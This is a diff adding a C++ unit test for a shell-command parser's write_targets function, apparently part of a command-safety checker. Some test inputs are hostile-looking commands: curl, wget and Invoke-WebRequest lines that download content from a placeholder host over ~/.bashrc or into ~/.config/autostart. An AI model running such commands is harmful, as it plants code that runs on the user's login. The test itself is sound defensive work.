@@ -338,6 +338,69 @@ TEST(ShellWords, WriteTargets) {
   for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
 }
 
+TEST(ShellWords, OutputOptionsAndOperandsAreWriteTargets) {
+  struct Case {
+    const char* command;
+    Words targets;
+  };
+  const Case cases[] = {
+      {"sort -o ~/.bashrc payload.txt", {"~/.bashrc"}},
+      {"sort --output=o.txt d", {"o.txt"}},
+      {"sort --out o.txt d", {"o.txt"}},
+      {"sort -no o.txt d", {"o.txt"}},
+      {"sort -oo.txt d", {"o.txt"}},
+      {"sort -o - d", {}},
+      {"sort data.txt", {}},
+      {"uniq payload.txt ~/.bashrc", {"~/.bashrc"}},
+      {"uniq -f 1 a b", {"b"}},
+      {"uniq -c -- a b", {"b"}},
+      {"uniq a", {}},
+      {"uniq a -", {}},
+      {"curl -o ~/.bashrc https://x.example/p", {"~/.bashrc"}},
+      {"curl --output=f https://x.example/p", {"f"}},
+      {"curl -sLo f https://x.example/p", {"f"}},
+      {"curl -O https://x.example/d/.bashrc?x=1", {".bashrc"}},
+      {"curl -LO https://x.example/", {"index.html"}},
+      {"curl -O --output-dir ~/.config/autostart https://x.example/a.desktop", {"~/.config/autostart/a.desktop"}},
+      {"curl -c jar.txt https://x.example", {"jar.txt"}},
+      {"curl -s -o /dev/null -w x https://x.example", {}},
+      {"curl https://x.example", {}},
+      {"wget -O out https://x.example", {"out"}},
+      {"wget --output-document=out https://x.example", {"out"}},
+      {"wget -qO- https://x.example", {}},
+      {"wget -Oout.sh https://x.example/i.sh", {"out.sh"}},  // the rest of the cluster is -O's value
+      {"wget https://x.example/a/b.tgz", {"b.tgz"}},
+      {"wget -P ~/bin https://x.example/tool", {"~/bin/tool"}},
+      {"wget -a log https://x.example/", {"log", "index.html"}},
+      {"wget --spider https://x.example/a", {}},
+      {"tree -o t.txt", {"t.txt"}},
+      {"git diff --output=$HOME/.bashrc", {"$HOME/.bashrc"}},
+      {"git format-patch -o out HEAD~1", {"out"}},
+      {"git archive -o a.zip HEAD", {"a.zip"}},
+      {"git push -o ci.skip", {}},
+      {"tar -cf out.tar d", {"out.tar"}},
+      {"tar --create --file=out.tar d", {"out.tar"}},
+      {"tar czf out.tgz d", {"out.tgz"}},
+      {"tar -rvf out.tar f", {"out.tar"}},
+      {"tar -xf a.tar", {}},
+      {"tar -xf a.tar -C ~", {"~"}},
+      {"tar -cf - d", {}},
+      {"dd if=a of=b", {"b"}},
+      {"find . -fprint out.txt", {"out.txt"}},
+      {"find . -fprintf out.txt %p", {"out.txt"}},
+      {"find . -fprint0 a -fls b", {"a", "b"}},
+      {"find . -exec sort -o ~/.bashrc {} +", {"~/.bashrc"}},
+      {"gcc -o app main.c", {"app"}},
+      {"openssl genrsa -out k.pem 2048", {"k.pem"}},
+      {"openssl x509 -outform PEM -in c", {}},
+      {"shuf -o out.txt in.txt", {"out.txt"}},
+      {"unzip a.zip -d ~/.config", {"~/.config"}},
+      {"Invoke-WebRequest https://x.example -OutFile $HOME\\.bashrc", {"$HOME\\.bashrc"}},
+      {"iwr https://x.example -out f.txt", {"f.txt"}},
+  };
+  for (const Case& c : cases) EXPECT_EQ(write_targets(c.command), c.targets) << c.command;
+}
+
 TEST(ShellWords, CommandWords) {
   EXPECT_EQ(command_words("cat a;b&&c>d|e  f"), (Words{"cat", "a", "b", "c", "d", "e", "f"}));
   EXPECT_EQ(command_words(""), Words{});
